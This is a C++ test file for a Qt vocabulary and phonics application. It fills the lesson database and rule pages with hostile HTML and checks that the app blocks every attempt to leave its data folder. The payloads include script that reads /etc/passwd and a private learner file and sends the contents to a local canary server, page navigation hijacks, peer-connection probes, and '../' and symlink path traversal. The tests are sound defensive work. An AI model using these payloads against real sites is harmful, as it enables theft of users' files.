// Content that attacks the learner: script and event handlers in words,
// meanings, letter sets and rule pages, and sound and rule-page names that
// point out of their folders. Nothing may leave the data folder: no request
// reaches the network or a file outside it, and nothing outside it is read
// or played.
#include "support/PeerConnectionProbe.h"
#include "support/TestSupport.h"
#include "app/AppValues.h"
#include "ui/Forms.h"
#include "app/Trace.h"
#include "audio/frmMediaPlayer.h"
#include "codecs/RulePageCodec.h"
#include "lessons/frmMain.h"
#include "ui/PictureButton.h"
#include "ui/HtmlView.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QJsonObject>
#include <QMouseEvent>
#include <QTcpServer>
#include <QTcpSocket>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <gtest/gtest.h>

namespace {
bool WriteFile(const QString& path, const QByteArray& bytes)
{
    QDir().mkpath(QFileInfo(path).path());
    QFile f(path);
    return f.open(QIODevice::WriteOnly) && f.write(bytes) == bytes.size();
}

QString Sql(QString value) { return "'" + value.replace("'", "''") + "'"; }

class HostileContent : public ::testing::Test {
protected:
    // Anything that gets out knocks here.
    QTcpServer canary;
    int knocks = 0;
    // Peer connections knock here.
    PeerConnectionProbe peers;
    std::unique_ptr<FixtureDataFolder> data;
    QString tracePath;
    QString secret;
    QString letterSet;
    frmMain* form = nullptr;

    void SetUp() override
    {
        ASSERT_TRUE(canary.listen(QHostAddress::LocalHost, 0));
        QObject::connect(&canary, &QTcpServer::newConnection, [this] {
            ++knocks;
            delete canary.nextPendingConnection();
        });
        const QString out = QString("http://127.0.0.1:%1/").arg(canary.serverPort());
        ASSERT_TRUE(peers.ok());

        // An unquoted attribute value ends at a blank or ">": the payload has neither.
        letterSet = "b<img src=x onerror=fetch(`file:///etc/passwd`).then(function(r){return(r.text())}).then(function(t){fetch(`" + out + "ls?`+t)})>";
        data = std::make_unique<FixtureDataFolder>(QStringList{
            "create table vowels_sound (letter_set text collate nocase, sound text collate nocase, set_order integer, mp3 text collate nocase, htm text collate nocase)",
            "create table consonants_sound (letter_set text collate nocase, sound text collate nocase, set_order integer, mp3 text collate nocase, htm text collate nocase)",
            "create table w_sound (Letter_set text collate nocase, kk text collate nocase, scode text collate nocase)",
            "create table jwords (word text collate nocase, phonetic text collate nocase, meaning text collate nocase, pri_char text collate nocase, pri_kk text collate nocase, snd_word text collate nocase)",
        });
        ASSERT_TRUE(data->ok());
        // The learner's private file, beside the data folder.
        secret = data->tempFolder() + "/private.txt";
        ASSERT_TRUE(WriteFile(secret, "the learner's own words"));

        const QString word = "dog<script>var r=new XMLHttpRequest();r.open(`GET`,`file://" + secret
            + "`,false);r.send();new Image().src=`" + out + "w?`+r.responseText</script>";
        const QString meaning = "<iframe src=file://" + secret + "></iframe><img src=" + out
            + "m><script>location.href=`" + out + "nav`</script>";
        ASSERT_TRUE(ExecSqlite(data->databasePath(), {
            "insert into vowels_sound values ('a', 'A', 1, '../../outside', '../../outside'),"
            " ('a', 'e', 2, 'linked', 'linked')," + QString(" (%1, 'A', 3, 'v_b', 'v_b')").arg(Sql(letterSet)),
            "insert into jwords values (" + Sql(word) + ", '(dOg)', " + Sql(meaning) + ", 'a', 'A', 'D01'),"
            " ('..', '(dOt)', 'dots', 'a', 'A', 'D02'), ('linked', '(lInk)', 'link', 'a', 'A', 'D03'),"
            " ('peer', '(pIr)', " + Sql("peer" + peers.Html()) + ", 'a', 'A', 'D04')",
        }));

        // A recording and a rule page outside the data folder, reached by
        // "../" names and by links inside the data folder.
        const QString outsideSound = data->tempFolder() + "/outside.xp3";
        const QString outsidePage = data->tempFolder() + "/outside.xtm";
        ASSERT_TRUE(WriteFile(outsideSound, QByteArray(8192, '\x55')));
        ASSERT_TRUE(WriteFile(outsidePage, Big5FileBytes(EncodeRulePage("<html><head></head><body>OUTSIDE-RULE</body></html>"))));
        ASSERT_TRUE(QDir().mkpath(data->dataFolder() + "/xp3"));
        ASSERT_TRUE(QFile::link(outsideSound, data->dataFolder() + "/xp3/linked.xp3"));
        ASSERT_TRUE(QDir().mkpath(data->dataFolder() + "/xtm"));
        ASSERT_TRUE(QFile::link(outsidePage, data->dataFolder() + "/xtm/linked.xtm"));
        ASSERT_TRUE(WriteFile(data->dataFolder() + "/xtm/v_b.xtm",
            Big5FileBytes(EncodeRulePage("<html><head><link rel=stylesheet href=" + out + "css></head><body>rule"
                "<script>var x=new XMLHttpRequest();x.open(`GET`,`file:///etc/hostname`,false);x.send();</script>"
                "<img src=file://" + data->dataFolder() + "/xp3/linked.xp3></body></html>"))));

        tracePath = data->tempFolder() + "/trace.jsonl";
        qputenv("VARNELO_AUTO_ANSWER", "OK");
        qputenv("VARNELO_NO_BROWSER", "1");
        Trace::openForTest(tracePath);
        form = frmMain::Open();
        ASSERT_TRUE(WaitForCascade());
    }

    void TearDown() override
    {
        if (frmMediaPlayer* p = frmMediaPlayer::Loaded())
            UnloadForm(p);
        if (frmMain::Instance())
            frmMain::Instance()->Unload();
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        Trace::openForTest(QString());
    }

    bool WaitForCascade() { return WaitUntil([&] { return form->view("webWords")->isVisible(); }, 30000); }

    QStringList Blocked() const
    {
        QStringList urls;
        for (const QJsonObject& e : TraceEvents(tracePath, "blocked"))
            urls << e["url"].toString();
        return urls;
    }

    bool BlockedMatching(const QString& part) const
    {
        for (const QString& url : Blocked())
            if (url.contains(part))
                return true;
        return false;
    }
};
}

TEST_F(HostileContent, ScriptInWordsMeaningsLetterSetsAndRulePagesReachesNothingOutside)
{
    // The window opens on the first letter set: its words, and the hostile
    // letter set in the main list, are on screen now.
    // Every attempt shows up as a refused request, and none got through.
    struct Attempt {
        const char* what;
        QString url;
    };
    const QString port = QString::number(canary.serverPort());
    const QList<Attempt> attempts = {
        {"letter set: fetch of a system file", "file:///etc/passwd"},
        {"word: XHR of the learner's file", "private.txt"},
        {"meaning: navigation to the network", "127.0.0.1:" + port + "/nav"},
    };
    for (const Attempt& a : attempts)
        EXPECT_TRUE(WaitUntil([&] { return BlockedMatching(a.url); }, 5000)) << a.what << "\n" << Blocked().join('\n').toStdString();
    // Requests to the network from local pages are refused before the guard
    // sees them (the meaning's image, the exfiltration attempts): the canary
    // is what shows none got out.
    WaitUntil([] { return false; }, 500);
    EXPECT_EQ(knocks, 0);
}

TEST_F(HostileContent, PeerConnectionsGetNowhere)
{
    // The meaning's attempt is on screen since the window opened; gathering
    // starts at once and retries for seconds.
    WaitUntil([&] { return peers.anything(); }, 4000);
    EXPECT_EQ(peers.datagrams(), 0) << "STUN or TURN over UDP left the page";
    EXPECT_EQ(peers.reached(), QStringList()) << "ways out of the page over TCP";

    // The same attempt in a page of a plain profile does get out (over TCP: no
    // UDP leaves any page of the program's engine): the engine runs with
    // loopback allowed for peer connections, so the attempt above was real.
    QWebEngineProfile plain;
    QWebEnginePage page(&plain);
    page.setHtml("<html><body>" + peers.Html() + "</body></html>", QUrl("http://127.0.0.1/"));
    EXPECT_TRUE(WaitUntil([&] { return peers.reached().contains("index"); }, 10000))
        << "no attempt reached a listener: the test proves nothing";
}

TEST_F(HostileContent, RulePagesCannotReachOutEither)
{
    form->webListMain_BeforeNavigate2("1#" + letterSet);
    ASSERT_TRUE(WaitForCascade());
    EXPECT_TRUE(WaitUntil([&] { return BlockedMatching("/etc/hostname"); }, 5000)) << Blocked().join('\n').toStdString();
    EXPECT_TRUE(WaitUntil([&] { return BlockedMatching("linked.xp3"); }, 5000))
        << "a link inside the data folder that leads out of it is outside too";
    // The style sheet from the network never got out either.
    WaitUntil([] { return false; }, 500);
    EXPECT_EQ(knocks, 0);
}

TEST_F(HostileContent, NamesThatLeaveTheirFoldersAreMissing)
{
    // Rule pages: "../" and a link out show nothing, like a missing page.
    for (const char* row : {"0#A", "1#e"}) {
        form->webListSub_BeforeNavigate2(row);
        ASSERT_TRUE(WaitForCascade());
    }
    for (const QJsonObject& e : TraceEvents(tracePath, "page"))
        EXPECT_FALSE(e["html"].toString().contains("OUTSIDE-RULE")) << e["view"].toString().toStdString();

    // Sounds: the sound button and speakers, with names that lead out.
    form->webListSub_BeforeNavigate2("0#A");
    ASSERT_TRUE(WaitForCascade());
    const QPointF at(5, 5);
    QMouseEvent press(QEvent::MouseButtonPress, at, form->soundButton()->mapToGlobal(at), Qt::LeftButton, Qt::LeftButton, Qt::NoModifier);
    QMouseEvent release(QEvent::MouseButtonRelease, at, form->soundButton()->mapToGlobal(at), Qt::LeftButton, Qt::NoButton, Qt::NoModifier);
    QApplication::sendEvent(form->soundButton(), &press);
    QApplication::sendEvent(form->soundButton(), &release);
    EXPECT_EQ(form->mp3List().value(0), "../../outside");
    const QStringList names = {"../../outside", "..", "linked", data->tempFolder() + "/outside", "..\\..\\outside", "xp3/../../../outside"};
    for (const QString& name : names)
        form->webWords_BeforeNavigate2(name);
    WaitUntil([] { return false; }, 300);
    EXPECT_TRUE(TraceEvents(tracePath, "sound").isEmpty()) << "nothing outside the sound folder plays";
}
